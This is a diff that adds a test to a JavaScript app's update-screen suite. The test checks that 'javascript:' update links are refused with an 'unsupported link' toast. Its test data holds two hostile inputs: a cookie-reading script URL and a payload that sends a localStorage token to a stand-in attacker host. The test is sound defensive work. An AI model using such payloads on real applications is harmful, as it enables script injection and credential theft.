@@ -103,6 +103,17 @@ describe('full package', () => {
     expect(app.fake.http.requests.filter((c) => c.kind === 'download')).toHaveLength(0)
   })
 
+  it.each([
+    ['android', 'javascript:alert(document.cookie)'],
+    ['web', 'javascript:fetch("//evil.example/"+localStorage.TOKEN)//rider.apk'],
+  ])('on %s refuses to open the address %s and says why', async (system, url) => {
+    const app = await splash({ update: release({ system, url }) }, {}, { platformName: system, canInstallPackages: system !== 'web' })
+    await app.wrapper.find('.app-update__button').trigger('click')
+    await app.flush()
+    expect(app.fake.urlOpener.opened).toEqual([])
+    expect(app.fake.dialogs.toasts.map((t) => t.title)).toEqual(['不支持打开该链接地址'])
+  })
+
   it('on the web opens a package address instead of installing it', async () => {
     const app = await splash({ update: release({ system: 'web' }) }, {}, { platformName: 'web', canInstallPackages: false })
     await app.wrapper.find('.app-update__button').trigger('click')
